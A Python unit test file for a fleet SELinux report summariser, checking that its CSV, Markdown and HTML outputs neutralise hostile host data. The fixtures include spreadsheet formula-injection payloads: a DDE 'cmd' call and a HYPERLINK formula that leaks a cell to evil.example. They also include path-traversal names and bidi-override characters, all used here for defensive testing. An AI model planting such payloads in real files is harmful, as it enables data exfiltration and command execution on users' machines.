#!/usr/bin/env python3
"""Unit tests of fleet/summarize: rows from results, drift, shortening, the three
outputs, and the table of hostile and odd hosts (fleet/hostile.py) through all
of them, fleet.md also through Debian's cmark-gfm."""

import contextlib
import csv
import html
import html.parser
import io
import json
import os
import shutil
import stat
import sys
import tempfile
import unicodedata
import unittest

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, HERE)
import hostile  # noqa: E402
from hostile import MODULE, READ_SHADOW, document, finding, group, remedy  # noqa: E402

summarize = hostile.load_summarize()


def doc_text(**kwargs):
    return hostile.text(document(**kwargs))


class ShortenDenial(unittest.TestCase):
    def test_cases(self):
        cases = [
            (READ_SHADOW, "{ read } httpd_t -> shadow_t file (cat)"),
            # A process name with spaces is quoted by the kernel.
            (READ_SHADOW.replace('comm="cat"', 'comm="my  cat"'), "{ read } httpd_t -> shadow_t file (my cat)"),
            (READ_SHADOW.replace('comm="cat" ', ""), "{ read } httpd_t -> shadow_t file"),
            ("avc:  denied  { read write } for scontext=a:b:c_t tcontext=x:y:z_t tclass=sock_file",
             "{ read write } c_t -> z_t sock_file"),
            # Not the usual shape: the text itself, on one line.
            ("avc:  received policyload notice (seqno=2)\n", "avc: received policyload notice (seqno=2)"),
            ("avc:  denied  { read } for tcontext=x:y:z_t", "avc: denied { read } for tcontext=x:y:z_t"),
        ]
        for message, short in cases:
            with self.subTest(message=message):
                self.assertEqual(summarize.shorten_denial(message), short)

    def test_long_text_is_cut_with_an_ellipsis(self):
        short = summarize.shorten_denial("avc:  " + "x" * 300)
        self.assertEqual(len(short), summarize.SHORT_DENIAL_LENGTH)
        self.assertTrue(short.endswith("..."))


class HostText(unittest.TestCase):
    def test_every_invisible_character_of_this_python_is_escaped(self):
        missed = [
            "U+%04X" % c for c in range(0x110000)
            if unicodedata.category(chr(c)) in ("Cc", "Cf", "Cs") and not chr(c).isspace()
            and "\\" not in summarize.host_text("a" + chr(c) + "b")
        ]
        self.assertEqual(missed, [])

    def test_cases(self):
        cases = [
            ("  two\n lines\t", 300, "two lines"),
            ("\u202eab\U000e0041", 300, "\\u202eab\\U000e0041"),
            (None, 300, ""),
            (["not", "text"], 300, ""),
            ("x" * 20, 10, "xxxxxxx..."),
            # A cut never leaves half an escape.
            ("abcde\u202e", 10, "abcde..."),
            # Beyond the part that is looked at, the text is marked as cut.
            (" " * 5000 + "x", 10, "..."),
        ]
        for value, limit, shown in cases:
            with self.subTest(value=repr(value)[:40]):
                self.assertEqual(summarize.host_text(value, limit), shown)

    def test_file_names_round_trip_and_stay_in_the_folder(self):
        for host, name in [("web01", "web01"), ("../escape", "%2E.%2Fescape"), ("dc1/web02", "dc1%2Fweb02"),
                           (".hidden", "%2Ehidden"), ("100%", "100%25"), ("%2F", "%252F"),
                           ("a\nb", "a%0Ab")]:
            with self.subTest(host=host):
                self.assertEqual(summarize.encode_name(host), name)
                self.assertEqual(summarize.decode_name(name), host)


class JudgeHost(unittest.TestCase):
    def test_status_and_reason(self):
        cases = [
            ({"status": "unreachable", "reason": "ssh: connect to host h: Connection refused"}, None,
             "unreachable", "ssh: connect to host h: Connection refused"),
            ({"status": "failed", "reason": "kavrel exited with status 2"}, doc_text(),
             "failed", "kavrel exited with status 2"),
            ({"status": "failed", "reason": {"not": "text"}}, None, "failed", "the run failed"),
            (None, None, "unreachable", "no result from this run"),
            ({"status": "ok"}, None, "failed", "no report was saved"),
            ({"status": "ok"}, "The program will ask for your sudo password.\n" + doc_text(),
             "failed", "the output is not a JSON document (Expecting value: line 1 column 1 (char 0))"),
            ({"status": "ok"}, "[]\n", "failed", "the output is not a kavrel report"),
            ({"status": "ok"}, '{"present": "yes", "current_mode": "x"}', "failed",
             "the output is not a kavrel report"),
            ({"status": "ok"}, doc_text(), "ok", ""),
            (None, doc_text(), "ok", ""),  # a folder of reports alone
        ]
        for outcome, doc, status, reason in cases:
            with self.subTest(outcome=outcome, doc=(doc or "")[:40]):
                row = summarize.judge_host("h", outcome, doc)
                self.assertEqual((row["status"], row["reason"]), (status, reason))

    def test_columns_of_a_report(self):
        row = summarize.judge_host(
            "h", {"status": "ok", "architecture": "aarch64", "exit_status": 0},
            doc_text(modules=2, denials=[(3, READ_SHADOW), (1, "avc:  denied  { x }")]))
        self.assertEqual(
            [row[k] for k in ("architecture", "present", "current_mode", "configured_mode", "policy_type",
                              "policy_version", "loaded_modules", "denials", "top_denial", "findings",
                              "top_denial_groups")],
            ["aarch64", "yes", "enforcing", "enforcing", "default", "33", "2", "4",
             "3x { read } httpd_t -> shadow_t file (cat)", "", ""])

    def test_a_report_without_extended_status_leaves_its_columns_empty(self):
        doc = document(present=False, mode="disabled")
        del doc["selinux_status"]
        row = summarize.judge_host("h", None, json.dumps(doc))
        self.assertEqual((row["present"], row["configured_mode"], row["loaded_modules"], row["denials"]),
                         ("no", "", "", ""))

    def test_findings_give_the_count_and_the_highest_severity(self):
        cases = [
            ([], "0", "0"),
            ([finding("a", "low"), finding("b", "high"), finding("c", "medium")], "3 (high)", "40000003"),
            ([finding("a", "info")], "1 (info)", "10000001"),
            ([finding("a", "severe")], "1 (severe)", "1"),  # not a severity of ours: ranks lowest
            ([finding("a", "low"), "not a finding", {"severity": "high"}], "1 (low)", "20000001"),
        ]
        for findings, shown, sort in cases:
            with self.subTest(findings=findings):
                row = summarize.judge_host("h", None, doc_text(findings=findings))
                self.assertEqual((row["findings"], row["findings_sort"]), (shown, sort))

    def test_a_group_shows_its_first_remedy_else_its_fix(self):
        head = "3x { read } httpd_t -> shadow_t file: "
        module = "; ".join(MODULE.split("\n"))
        cases = [
            (group(), head + "allow_rule_missing (allow_module: %s)" % module),
            (group(verdict="boolean", permissive_domain=True, remedies=[
                remedy("setsebool", "setsebool -P a on"), remedy("allow_module", MODULE)]),
             head + "boolean [permissive domain] (setsebool: setsebool -P a on)"),
            # The kind none: its reason, never a command.
            (group(verdict="constraint", remedies=[remedy("none", "touch x", "a constraint\nforbids it")]),
             head + "constraint (none: a constraint forbids it)"),
            (group(verdict="not_explained", remedies=[]), head + "not_explained"),
            (group(remedies=[remedy("role_allow", None, "r")]), head + "allow_rule_missing (role_allow: r)"),
            # Documents written before remedies, and remedies that are not
            # kavrel's: the group's fix, its lines joined.
            (group(remedies=None), head + "allow_rule_missing (allow httpd_t shadow_t:file { read };)"),
            (group(verdict="boolean", remedies=None, fix="setsebool -P a 1\nsetsebool -P b 1"),
             head + "boolean (setsebool -P a 1; setsebool -P b 1)"),
            (dict(group(remedies=None, fix="F"), remedies="setsebool"), head + "allow_rule_missing (F)"),
            (dict(group(remedies=None, fix="F"), remedies=[5, remedy("setsebool", "x")]),
             head + "allow_rule_missing (F)"),
            (dict(group(remedies=None, fix=None), remedies=[{"kind": None, "command": "x"}]),
             head + "allow_rule_missing"),
        ]
        for value, line in cases:
            with self.subTest(line=line):
                row = summarize.judge_host("h", None, doc_text(avc_denial_groups=[value]))
                self.assertEqual(row["top_denial_groups"], line)

    def test_the_top_three_groups_each_cut_on_its_own(self):
        groups = [group(remedies=[remedy("allow_module", "m" * 400 + "\n" + "m" * 400)]),
                  group(count=2, source="b_t"), group(count=1, source="c_t", remedies=None),
                  group(count=1, source="fourth_t")]
        row = summarize.judge_host("h", None, doc_text(avc_denial_groups=groups))
        first, second, third = row["top_denial_groups"].split(" / ")
        self.assertEqual((len(first), first[-4:]), (summarize.GROUP_LENGTH, "m..."))
        self.assertTrue(second.startswith("2x { read } b_t -> shadow_t file: allow_rule_missing (allow_module: printf "))
        self.assertEqual(third,
                         "1x { read } c_t -> shadow_t file: allow_rule_missing (allow c_t shadow_t:file { read };)")
        self.assertEqual((row["group_total"], len(row["groups"])), (4, 4))

    def test_the_page_shows_a_command_line_by_line(self):
        groups = [group(unknown_permissions=["watch"]),
                  group(remedies=[remedy("none", None, "nothing <is> proven")]),
                  group(remedies=None, fix="a\nb & c")]
        page = summarize.to_html([summarize.judge_host("h", None, doc_text(avc_denial_groups=groups))])
        first, second = ("<code>%s</code>" % html.escape(line) for line in MODULE.split("\n"))
        self.assertIn("<br>unknown to the policy: <code>watch</code><br>first remedy (allow_module): %s<br>%s</li>"
                      % (first, second), page)
        self.assertIn("<br>first remedy (none): nothing &lt;is&gt; proven</li>", page)
        self.assertIn("<br>fix: <code>a</code><br><code>b &amp; c</code></li>", page)

    def test_the_fixture_groups_fit_the_schema(self):
        try:
            import jsonschema
        except ImportError:
            self.skipTest("python3-jsonschema is not installed (scripts/install-deps installs it)")
        with open(os.path.join(HERE, "..", "docs", "report.schema.json")) as f:
            schema = json.load(f)
        for value in (group(), group(verdict="constraint", remedies=[remedy("none", None)])):
            jsonschema.validate(value, {"$schema": schema["$schema"], "$defs": schema["$defs"],
                                        "$ref": "#/$defs/denial_group"})


class Drift(unittest.TestCase):
    def drift(self, *hosts):
        rows = [summarize.judge_host("h%d" % i, None, doc_text(booleans=b)) for i, b in enumerate(hosts)]
        return [r["boolean_drift"] for r in summarize.mark_drift(rows)]

    def test_against_the_most_common_value(self):
        self.assertEqual(
            self.drift([("a", True), ("b", False)], [("a", False), ("b", False)], [("a", True), ("b", True)]),
            ["", "a=off", "b=on"])

    def test_a_tie_goes_to_the_value_seen_first(self):
        self.assertEqual(self.drift([("a", False)], [("a", True)]), ["", "a=on"])
        self.assertEqual(self.drift([("a", True)], [("a", False)]), ["", "a=off"])

    def test_only_hosts_that_report_a_boolean_count_for_it(self):
        rows = [summarize.judge_host("h0", None, doc_text(booleans=[("a", True), ("only", False)])),
                summarize.judge_host("h1", None, doc_text(booleans=[("a", True)])),
                summarize.judge_host("h2", None, None),
                summarize.judge_host("h3", None, doc_text(present=False, mode="disabled"))]
        self.assertEqual([r["boolean_drift"] for r in summarize.mark_drift(rows)], ["", "", "", ""])


class FleetFindings(unittest.TestCase):
    def test_hosts_per_finding_most_severe_and_most_common_first(self):
        rows = [
            summarize.judge_host("a", None, doc_text(findings=[finding("denials", "info"),
                                                               finding("reads-refused", "medium")])),
            summarize.judge_host("b", None, doc_text(findings=[finding("denials", "medium"),
                                                               finding("mode-permissive", "high")])),
            summarize.judge_host("c", None, doc_text(findings=[finding("reads-refused", "medium"),
                                                               finding("reads-refused", "medium")])),
            summarize.judge_host("d", None, doc_text()),  # written before findings
        ]
        self.assertEqual(summarize.fleet_findings(rows), [
            ("mode-permissive", "high", 1), ("denials", "medium", 2), ("reads-refused", "medium", 2)])
        markdown = summarize.to_markdown(rows).split("\n\n")[0].splitlines()
        self.assertEqual(markdown, ["| Finding | Highest severity | Hosts |", "|---|---|---:|",
                                    "| mode-permissive | high | 1 |", "| denials | medium | 2 |",
                                    "| reads-refused | medium | 2 |"])

    def test_documents_without_findings_give_no_fleet_count(self):
        rows = [summarize.judge_host("a", None, doc_text())]
        self.assertIsNone(summarize.fleet_findings(rows))
        self.assertTrue(summarize.to_markdown(rows).startswith("| Host |"))
        self.assertNotIn('id="fleet-findings"', summarize.to_html(rows))
        rows = [summarize.judge_host("a", None, doc_text(findings=[]))]
        self.assertEqual(summarize.to_markdown(rows).splitlines()[2], "| no host has a finding |  |  |")


class HostileHosts(unittest.TestCase):
    """Every case of fleet/hostile.py in one folder, summarised once."""

    @classmethod
    def setUpClass(cls):
        cls.work = tempfile.mkdtemp(prefix="kavrel-hostile.")
        cls.folder = os.path.join(cls.work, "reports")
        cls.scratch = os.path.join(cls.work, "scratch")
        os.makedirs(cls.folder)
        os.makedirs(cls.scratch)
        cls.cases = hostile.build(cls.folder, cls.scratch)
        old = os.umask(0o022)
        try:
            with contextlib.redirect_stdout(io.StringIO()):
                cls.status = summarize.main([cls.folder])
        finally:
            os.umask(old)
        cls.rows = summarize.read_rows(cls.folder)
        cls.outputs = {}
        for name in summarize.OUTPUTS:
            with open(os.path.join(cls.folder, name), encoding="utf-8") as f:
                cls.outputs[name] = f.read()

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.work)

    def test_rows_show_what_each_case_wants(self):
        self.assertEqual([r["host"] for r in self.rows], [summarize.host_text(c.host) for c in self.cases])
        for case, row in zip(self.cases, self.rows):
            with self.subTest(case=case.name):
                self.assertEqual({k: row[k] for k in case.cells}, case.cells)
                self.assertEqual(case.check(row), [])

    def test_the_summaries_are_written_private_and_whole(self):
        self.assertEqual(self.status, 1)  # some hosts failed
        for name in summarize.OUTPUTS:
            with self.subTest(name=name):
                self.assertEqual(stat.S_IMODE(os.stat(os.path.join(self.folder, name)).st_mode), 0o600)
        left = sorted(n for n in os.listdir(self.folder) if n.startswith(".") and n != ".incoming")
        self.assertEqual(left, [])
        self.assertEqual(os.listdir(self.scratch), ["outside.json"])
        self.assertEqual(sorted(os.listdir(self.work)), ["reports", "scratch"])

    def test_no_invisible_character_and_no_cell_over_its_length_in_any_output(self):
        for name, text in self.outputs.items():
            with self.subTest(name=name):
                self.assertEqual([m.group() for m in summarize._INVISIBLE.finditer(text) if m.group() != "\n"], [])
        groups = [c[0] for c in summarize.COLUMNS].index("top_denial_groups")
        for row in csv.reader(io.StringIO(self.outputs["fleet.csv"])):
            self.assertLessEqual(max(len(c) for i, c in enumerate(row) if i != groups), summarize.CELL_LENGTH + 1)
            self.assertLessEqual(len(row[groups]), summarize.TOP_GROUPS * (summarize.GROUP_LENGTH + 3))
        # Each host's share of the page is bounded, whatever its document held.
        self.assertLess(len(self.outputs["fleet.html"]), len(self.cases) * 6 * summarize.DETAILS_BUDGET)

    def test_csv_cells_round_trip_and_no_formula_starts_a_cell(self):
        parsed = list(csv.reader(io.StringIO(self.outputs["fleet.csv"])))
        self.assertEqual(parsed[0], [c[1] for c in summarize.COLUMNS])
        for case, row, cells in zip(self.cases, self.rows, parsed[1:]):
            with self.subTest(case=case.name):
                wanted = [summarize.cell(row, c[0]) for c in summarize.COLUMNS]
                self.assertEqual(cells, [("'" + w if w[:1] in "=+-@" and w else w) for w in wanted])
                self.assertFalse([c for c in cells if c[:1] in ("=", "+", "-", "@", "\t", "\r") and c])
        formulas = parsed[1 + [c.name for c in self.cases].index("formulas")]
        self.assertEqual(formulas[:7], ["'=1+1", "x86_64", "yes", "'-2+3", "'+cmd|' /C calc'!A0",
                                        "'" + '=HYPERLINK("http://evil.example/?"&A1,"click")', "33"])
        self.assertEqual((formulas[7], formulas[10]), ("3", "'@SUM(1+1)=on"))

    def test_markdown_renders_as_text_in_cmark_gfm_also_unsafe(self):
        if shutil.which("cmark-gfm") is None:
            self.skipTest("cmark-gfm is not installed (scripts/install-deps installs it)")
        wanted_rows = [[summarize.cell(row, c[0]) for c in summarize.COLUMNS] for row in self.rows]
        for unsafe in (False, True):
            with self.subTest(unsafe=unsafe):
                tags, tables = hostile.render_markdown(self.outputs["fleet.md"], unsafe)
                made = {t for t, _ in tags} - {"table", "thead", "tbody", "tr", "th", "td"}
                self.assertEqual(made, set())
                self.assertEqual({a for _, attrs in tags for a, _ in attrs} - {"align"}, set())
                self.assertEqual(len(tables), 2)
                self.assertEqual(tables[1][1:], wanted_rows)
                fleet = [[fid, severity, str(hosts)]
                         for fid, severity, hosts in summarize.fleet_findings(self.rows)]
                self.assertEqual(tables[0][1:], fleet)

    def test_the_page_holds_only_its_own_markup(self):
        class Page(html.parser.HTMLParser):
            def __init__(self):
                super().__init__()
                self.tags, self.handlers, self.bodies = {}, [], []

            def handle_starttag(self, tag, attrs):
                self.tags[tag] = self.tags.get(tag, 0) + 1
                self.handlers += [a for a, _ in attrs if a.startswith("on") or a in ("src", "href")]
                if tag == "tbody" and dict(attrs).get("class", "").startswith("host"):
                    self.bodies.append(0)
                if tag == "td" and self.bodies and self.tags.get("tr", 0) % 2 == 1:
                    self.bodies[-1] += 1

        page = Page()
        page.feed(self.outputs["fleet.html"])
        self.assertEqual(page.handlers, [])
        self.assertEqual(page.tags["script"], 1)
        self.assertEqual(set(page.tags) - {"html", "head", "meta", "title", "style", "body", "h1", "h2", "p",
                                           "span", "table", "thead", "tbody", "tr", "th", "td", "ol", "ul",
                                           "li", "code", "br", "script"}, set())
        self.assertEqual(page.bodies, [len(summarize.PAGE_COLUMNS)] * len(self.cases))


if __name__ == "__main__":
    unittest.main()
